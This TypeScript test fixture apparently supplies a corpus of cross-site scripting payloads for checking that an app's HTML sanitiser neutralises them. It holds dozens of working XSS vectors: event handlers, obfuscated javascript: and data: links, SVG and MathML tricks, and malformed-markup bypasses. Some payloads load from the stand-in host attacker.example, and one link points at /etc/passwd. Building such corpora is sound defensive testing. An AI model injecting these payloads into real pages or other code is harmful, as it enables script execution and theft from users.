/**
 * Well-known cross-site scripting payloads, grouped into four documents as a teacher's HTML could
 * carry them: event handlers and active elements, dangerous and disguised link schemes, SVG and
 * MathML tricks, broken markup. A payload that ran would call `alert` with its number ("xss-12"),
 * ask an outside host for something (attacker.example) or open an address that is not http(s).
 *
 * Each document starts with a paragraph naming it (notes are drawn as HTML only when they hold a
 * paragraph) and ends with one that closes it, so a journey can tell that all of it was drawn.
 */

export interface CorpusDocument {
  /** The document's title, shown in its first paragraph ("Corpus: event handlers"). */
  title: string;
  html: string;
  /** Texts of the document the screen must show, links and former links among them. */
  texts: string[];
  /** The http(s) links of the document, which may leave the app when touched. */
  safeLinks: string[];
}

/** The outside host every payload would reach; nothing may ever ask it for anything. */
export const ATTACKER = 'attacker.example';

const run = (n: number) => `alert('xss-${n}')`;

function document(title: string, parts: string[], texts: string[], safeLinks: string[] = []) {
  return {
    title,
    html: [`<p>Corpus: ${title}</p>`, ...parts, `<p>End of ${title}</p>`].join('\n'),
    texts: [`Corpus: ${title}`, ...texts],
    safeLinks,
  };
}

/**
 * The four documents. `ownPicture` is a picture the service itself serves (its address in the
 * app's origin), so that an allowed picture with handlers really loads.
 */
export function xssCorpus(ownPicture: string): CorpusDocument[] {
  const handlers = document(
    'event handlers',
    [
      `<img src=x onerror=${run(1)}>`,
      `<img src="${ownPicture}" onload="${run(2)}" onerror="${run(2)}" alt="School badge">`,
      `<p onclick="${run(3)}">Touch paragraph three</p>`,
      `<div onmouseover="${run(4)}" onpointerdown="${run(4)}">Hover block four</div>`,
      `<body onload=${run(5)}>`,
      `<input autofocus onfocus=${run(6)}>`,
      `<details open ontoggle=${run(7)}><summary>Details seven</summary></details>`,
      `<video><source onerror="${run(8)}"></video>`,
      `<audio src=x onerror=${run(9)}></audio>`,
      `<marquee onstart=${run(10)}>Marquee ten</marquee>`,
      `<p><a href="https://example.org/handlers-11" onclick="${run(11)}">Safe link eleven</a></p>`,
      `<script>${run(12)}</script>`,
      `<script src="https://${ATTACKER}/xss-13.js"></script>`,
      `<style>@import 'https://${ATTACKER}/xss-14.css'; p { color: red }</style>`,
      `<p style="background:url(https://${ATTACKER}/xss-15.png)">Styled paragraph fifteen</p>`,
      `<form action="https://${ATTACKER}/xss-16"><button formaction="javascript:${run(16)}">Send sixteen</button></form>`,
      `<iframe src="javascript:${run(17)}"></iframe>`,
      `<iframe srcdoc="<script>${run(18)}</script>"></iframe>`,
      `<object data="data:text/html,<script>${run(19)}</script>"></object>`,
      `<embed src="javascript:${run(20)}">`,
      `<meta http-equiv="refresh" content="0;url=javascript:${run(21)}">`,
      `<base href="javascript:${run(22)}//">`,
      `<link rel="stylesheet" href="https://${ATTACKER}/xss-23.css">`,
    ],
    [
      'Touch paragraph three',
      'Hover block four',
      'Safe link eleven',
      'Styled paragraph fifteen',
      // The texts of the dropped elements, run together as one line.
      'Details seven Marquee ten',
    ],
    ['https://example.org/handlers-11'],
  );

  const schemes = document(
    'link schemes',
    [
      `<p><a href="javascript:${run(31)}">Scheme link 31</a></p>`,
      `<p><a href="JaVaScRiPt:${run(32)}">Scheme link 32</a></p>`,
      `<p><a href=" javascript:${run(33)}">Scheme link 33</a></p>`,
      `<p><a href="java&#x09;script:${run(34)}">Scheme link 34</a></p>`,
      `<p><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run(35)}">Scheme link 35</a></p>`,
      `<p><a href="javascript&colon;${run(36)}">Scheme link 36</a></p>`,
      `<p><a href="%6A%61%76%61%73%63%72%69%70%74:${run(37)}">Scheme link 37</a></p>`,
      `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzLTM4Jyk8L3NjcmlwdD4=">Scheme link 38</a></p>`,
      `<p><a href="data:text/html,<script>${run(39)}</script>">Scheme link 39</a></p>`,
      `<p><a href="vbscript:msgbox('xss-40')">Scheme link 40</a></p>`,
      `<p><a href="//${ATTACKER}/xss-41">Scheme link 41</a></p>`,
      `<p><a href="file:///etc/passwd">Scheme link 42</a></p>`,
      `<p><a href="\tjava\nscript:${run(43)}">Scheme link 43</a></p>`,
      `<p><img src="javascript:${run(44)}" alt="Picture 44"></p>`,
      `<p><a href="mailto:office@example.org?subject=xss-45">Mail link 45</a></p>`,
      `<p><a href="https://example.org/schemes-46" target="_blank" rel="opener">Safe link 46</a></p>`,
      `<p><a href="http://example.org/schemes-47">Safe link 47</a></p>`,
      `<p><a href="https://example.org/schemes-48?next=javascript:${run(48)}">Safe link 48</a></p>`,
    ],
    [31, 32, 33, 34, 35, 36, 37, 38, 39, 40, 41, 42, 43]
      .map((n) => `Scheme link ${n}`)
      .concat(['Mail link 45', 'Safe link 46', 'Safe link 47', 'Safe link 48']),
    [
      'https://example.org/schemes-46',
      'http://example.org/schemes-47',
      `https://example.org/schemes-48?next=javascript:${run(48)}`,
    ],
  );

  const svgAndMath = document(
    'SVG and MathML',
    [
      `<svg onload=${run(51)}><circle r=10></circle></svg>`,
      `<svg><script>${run(52)}</script></svg>`,
      `<svg><a xlink:href="javascript:${run(53)}"><text x="0" y="15">SVG link 53</text></a></svg>`,
      `<svg><animate onbegin=${run(54)} attributeName=x dur=1s></animate></svg>`,
      `<svg><set attributeName="onmouseover" to="${run(55)}"></set></svg>`,
      `<svg><foreignObject><img src=x onerror=${run(56)}></foreignObject></svg>`,
      `<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22${run(57)}%22/%3E" alt="Picture 57">`,
      `<math><mtext><table><mglyph><style><img src=x onerror=${run(58)}></style></mglyph></table></mtext></math>`,
      `<math href="javascript:${run(59)}">Math link 59</math>`,
      `<math><maction actiontype="statusline#" xlink:href="javascript:${run(60)}">Math action 60</maction></math>`,
      `<p>After the pictures, text stays: <b>bold sixty-one</b></p>`,
    ],
    ['bold sixty-one'],
  );

  const broken = document(
    'broken markup',
    [
      `<img """><script>${run(71)}</script>">`,
      `<scr<script>ipt>${run(72)}</scr</script>ipt>`,
      `<<script>${run(73)};//<</script>`,
      `<p><a href="javascript:${run(74)}"<b>Broken link 74</b></a></p>`,
      `<!--<img src="--><img src=x onerror=${run(75)}//">`,
      `<noscript><p title="</noscript><img src=x onerror=${run(76)}>"></noscript>`,
      `<textarea><img src=x onerror=${run(77)}></textarea>`,
      `<title><img src=x onerror=${run(78)}></title>`,
      `"><img src=x onerror=${run(79)}>`,
      `<img src=x:alert(alt) onerror=eval(src) alt="xss-80">`,
      `<p>Unclosed <b>bold <i>italic eighty-one</p>`,
      `<div><p>Paragraph eighty-two<div></p></div>`,
      `<a href="https://example.org/broken-83"><a href="javascript:${run(83)}">Nested link 83</a></a>`,
      `<p>&lt;script&gt;${run(84)}&lt;/script&gt; is shown as text eighty-four</p>`,
    ],
    ['Broken link 74', 'italic eighty-one', 'Paragraph eighty-two', 'Nested link 83'],
    // The outer link keeps its address; the inner one is only text.
    ['https://example.org/broken-83'],
  );

  return [handlers, schemes, svgAndMath, broken];
}

/** The number of payloads in the corpus (one line of each document but the first and last). */
export function payloadCount(corpus: readonly CorpusDocument[]): number {
  return corpus.reduce((sum, d) => sum + d.html.split('\n').length - 2, 0);
}
